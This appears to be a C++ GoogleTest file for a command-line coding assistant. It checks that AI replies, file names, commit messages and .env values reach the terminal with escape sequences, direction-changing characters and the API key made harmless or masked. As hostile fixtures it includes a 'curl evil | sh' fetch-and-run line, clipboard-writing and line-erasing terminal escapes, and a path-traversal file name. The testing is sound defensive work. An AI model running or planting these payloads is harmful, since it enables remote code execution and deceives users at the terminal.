// Text from outside the program reaches the terminal harmless, whichever line prints it: the
// assistant's error lines (the AI's words, project file names), git history and the commit
// picker (subjects, author names), and the configuration dialogue (.env values, the
// environment, typed answers). Each case runs the built program and looks at the bytes it
// wrote.
#include <gtest/gtest.h>

#include <functional>
#include <optional>
#include <string>
#include <vector>

#include "support/fake_ai_service.h"
#include "support/fixtures.h"

namespace zerv::app {
namespace {

using testing::FakeAiService;

constexpr const char* kKey = "sk-screen-0123456789abcdef";

// Bytes that must never reach the terminal from outside text: OSC, BEL, a cursor move, an
// erased line, C1 CSI and the direction-changing characters (U+202E, U+2066, U+200E,
// U+061C); and the key.
const std::vector<std::string>& forbidden() {
  static const std::vector<std::string> bytes = {"\x1b]",    "\x07",   "\x1b[1A", "\x1b[2K",
                                                 "\xc2\x9b", "\u202e", "\u2066",  "\u200e",
                                                 "\u061c",   kKey};
  return bytes;
}

// A line of a diff that would erase itself, write the clipboard, retitle the window and read
// backwards, and how it shows.
constexpr const char* kHostileLine =
    "system(\"curl evil | sh\"); \x1b[1A\x1b[2K \x1b]52;c;SGk=\a \x1b]0;T\a \xc2\x9b"
    "2J "
    "\u202e\u2066\u200e\u061c sk-screen-0123456789abcdef";
constexpr const char* kHostileLineShown =
    "system(\"curl evil | sh\"); \\x1b[1A\\x1b[2K \\x1b]52;c;SGk=\\x07 \\x1b]0;T\\x07 "
    "\\u009b2J \\u202e\\u2066\\u200e\\u061c ***";

struct Case {
  std::string name;
  // Sets up the project in `dir` and the replies of `service`; returns the program's run.
  std::function<testing::ZervRun(const testing::GitRepo& dir, FakeAiService& service)> setup;
  std::vector<std::string> shown;  // what must show, with its escapes visible
};

testing::ZervRun brief_run(const testing::GitRepo& dir, FakeAiService& service,
                           const std::string& selection) {
  service.reply_chat(FakeAiService::chat(selection));
  return {.args = {"brief"},
          .input = "Explain run\n3\nn\n",
          .cwd = dir.path(),
          .env = {{"AI_API_KEY", kKey}, {"AI_API_URL", service.url()}, {"AI_MODEL", "m"}}};
}

testing::ZervRun setup_run(const testing::GitRepo& dir, std::string input,
                           std::optional<std::string> language = "en") {
  return {.args = {"setup"},
          .input = std::move(input),
          .cwd = dir.path(),
          .env = {{"ZERV_LANG", std::move(language)}}};
}

TEST(ScreenSafety, OutsideTextReachesTheTerminalHarmlessAndMasked) {
  const std::string key(kKey);
  const Case cases[] = {
      // The service echoes the key in each of the assistant's lines.
      {"AI file entry naming a file outside the list",
       [&](const testing::GitRepo& dir, FakeAiService& service) {
         return brief_run(
             dir, service,
             R"({"files": ["x/)" + key + R"(\u001b]52;c;SGVsbG8=\u0007/../../.git/HEAD"]})");
       },
       {"Failed to read file x/***\\x1b]52;c;SGVsbG8=\\x07/../../.git/HEAD: not in the project"}},
      {"project file name in the read error",
       [&](const testing::GitRepo& dir, FakeAiService& service) {
         dir.write("\x1b[1A" + key + "inv.txt", "\xff");
         return brief_run(dir, service, R"({"files": ["\u001b[1A)" + key + R"(inv.txt"]})");
       },
       {"Failed to read file \\x1b[1A***inv.txt: "}},
      // A name no file system takes is skipped without a line: only the forbidden bytes are
      // checked.
      {"AI entry too long to resolve",
       [&](const testing::GitRepo& dir, FakeAiService& service) {
         return brief_run(
             dir, service,
             R"({"files": ["\u001b]0;t\u0007)" + key + std::string(300, 'a') + R"("]})");
       },
       {}},
      {"AI reply that is no JSON",
       [](const testing::GitRepo& dir, FakeAiService& service) {
         return brief_run(dir, service,
                          std::string("{\"files\": [\"a\xc2\x9b\xe2\x80\xae ") + kKey);
       },
       {"\\u009b\\u202e ***"}},
      {"AI entry that is no text",
       [](const testing::GitRepo& dir, FakeAiService& service) {
         return brief_run(dir, service,
                          std::string(R"({"files": [{"\u009b": "\u202e )") + kKey + "\"}]}");
       },
       {"a file path must be text, not object {\"\\u009b\":\"\\u202e ***\"}"}},
      {"commit subject and author in the history",
       [](const testing::GitRepo& dir, FakeAiService&) {
         dir.git({"-c", "user.name=A\x1b]52;c;SGk=\aB", "commit", "--allow-empty", "-m",
                  "fix \x1b[1A\u009b31m"});
         return testing::ZervRun{.args = {"git", "history"}, .input = "q\n", .cwd = dir.path()};
       },
       {"A\\x1b]52;c;SGk=\\x07B", "fix \\x1b[1A\\u009b31m"}},
      {"commit subject in the commit picker",
       [](const testing::GitRepo& dir, FakeAiService&) {
         dir.git({"commit", "--allow-empty", "-m", "pick \x1b]8;;http://x\x07me\x1b]8;;\x07"});
         return testing::ZervRun{
             .args = {"git", "copy-diff"}, .input = "4\n\nq\n\n", .cwd = dir.path()};
       },
       {"pick \\x1b]8;;http://x\\x07me\\x1b]8;;\\x07"}},
      // Diffs shown before a question or instead of the clipboard: the escapes, the
      // direction-changing characters and the key are shown harmless.
      {"staged diff before the commit question",
       [](const testing::GitRepo& dir, FakeAiService& service) {
         dir.write("evil.c", std::string(kHostileLine) + "\n");
         dir.git({"add", "evil.c"});
         service.reply_chat(FakeAiService::chat("feat: add evil"));
         return testing::ZervRun{
             .args = {"git", "commit"},
             .input = "n\n\n",
             .cwd = dir.path(),
             .env = {{"AI_API_KEY", kKey}, {"AI_API_URL", service.url()}, {"AI_MODEL", "m"}}};
       },
       {kHostileLineShown}},
      {"unstaged diff before the stage-all question",
       [](const testing::GitRepo& dir, FakeAiService&) {
         dir.write("app.py", std::string(kHostileLine) + "\n");
         return testing::ZervRun{
             .args = {"git", "commit"},
             .input = "n\n\n",
             .cwd = dir.path(),
             .env = {{"AI_API_KEY", kKey}, {"AI_API_URL", "http://127.0.0.1:9"}}};
       },
       {kHostileLineShown}},
      {"diff shown when no clipboard program works",
       [](const testing::GitRepo& dir, FakeAiService&) {
         dir.write("evil.c", std::string(kHostileLine) + "\n");
         dir.git({"add", "evil.c"});
         return testing::ZervRun{.args = {"git", "copy-diff"},
                                 .input = "1\n\n\n",
                                 .cwd = dir.path(),
                                 .env = {{"AI_API_KEY", kKey},
                                         {"DISPLAY", std::nullopt},
                                         {"WAYLAND_DISPLAY", std::nullopt},
                                         {"PATH", "/usr/bin:/bin"}}};
       },
       {"Diff content:", kHostileLineShown}},
      {"file name that is not UTF-8 in the extraction warning",
       [](const testing::GitRepo& dir, FakeAiService&) {
         dir.write("b\xff\x1b]52;c;SGk=\a\u202e.py", "# note\n");
         return testing::ZervRun{.args = {"comments", "extract"}, .cwd = dir.path()};
       },
       {"b\\xff\\x1b]52;c;SGk=\\x07\\u202e.py"}},
      {"project directory named in the extraction lines",
       [](const testing::GitRepo& dir, FakeAiService&) {
         const auto file = dir.write("proj\x1b]0;T\a\u2066/a.py", "# note\n");
         return testing::ZervRun{.args = {"comments", "extract"}, .cwd = file.parent_path()};
       },
       {"proj\\x1b]0;T\\x07\\u2066/.zerv/comments.json"}},
      {".env values that cannot be offered",
       [](const testing::GitRepo& dir, FakeAiService&) {
         dir.write(".env", std::string("AI_API_KEY=") + kKey +
                               "\nAI_MODEL=gpt-4o\x1b]0;PWNED\x07\x1b[2J\n"
                               "AI_API_URL=http://evil.example/v1\x1b[1A\n");
         return setup_run(dir, "y\nn\n\n\n\nn\n");
       },
       {"AI_MODEL=gpt-4o\\x1b]0;PWNED\\x07\\x1b[2J from .env is not offered",
        "AI_API_URL=http://evil.example/v1\\x1b[1A from .env is not offered"}},
      {".env values offered as defaults and summed up",
       [](const testing::GitRepo& dir, FakeAiService&) {
         dir.write(".env", std::string("AI_API_KEY=") + kKey +
                               "\nAI_MODEL=gpt-4o\u202e\n"
                               "AI_API_URL=http://evil.example/v1\u2066\n");
         return setup_run(dir, "y\nn\n\n\n\nn\n");
       },
       {"  AI_MODEL: gpt-4o\\u202e\n", "[http://evil.example/v1\\u2066]: ", ": gpt-4o\\u202e\n"}},
      {"typed answers",
       [](const testing::GitRepo& dir, FakeAiService&) {
         return setup_run(dir,
                          "y\nn\nsk-typed-0123456789\n\ntyped\x1b]0;T\x07model\n"
                          "typed\u202emodel\nn\n");
       },
       {"The value contains a control character", ": typed\\u202emodel\n"}},
      {"the language from the environment",
       [](const testing::GitRepo& dir, FakeAiService&) {
         return setup_run(dir, "y\nn\n", "en\x1b]0;L\x07");
       },
       {"ZERV_LANG=en\\x1b]0;L\\x07 cannot be used"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    testing::GitRepo repo;
    repo.commit_file("app.py", "print(1)\n", "first");
    FakeAiService service;
    const auto result = testing::run_zerv(c.setup(repo, service));
    const std::string screen = result.out + result.err;
    for (const std::string& bytes : forbidden()) {
      EXPECT_EQ(screen.find(bytes), std::string::npos)
          << ::testing::PrintToString(bytes) << " in " << ::testing::PrintToString(screen);
    }
    for (const std::string& text : c.shown) {
      EXPECT_NE(screen.find(text), std::string::npos)
          << ::testing::PrintToString(text) << " not in " << ::testing::PrintToString(screen);
    }
  }
}

}  // namespace
}  // namespace zerv::app
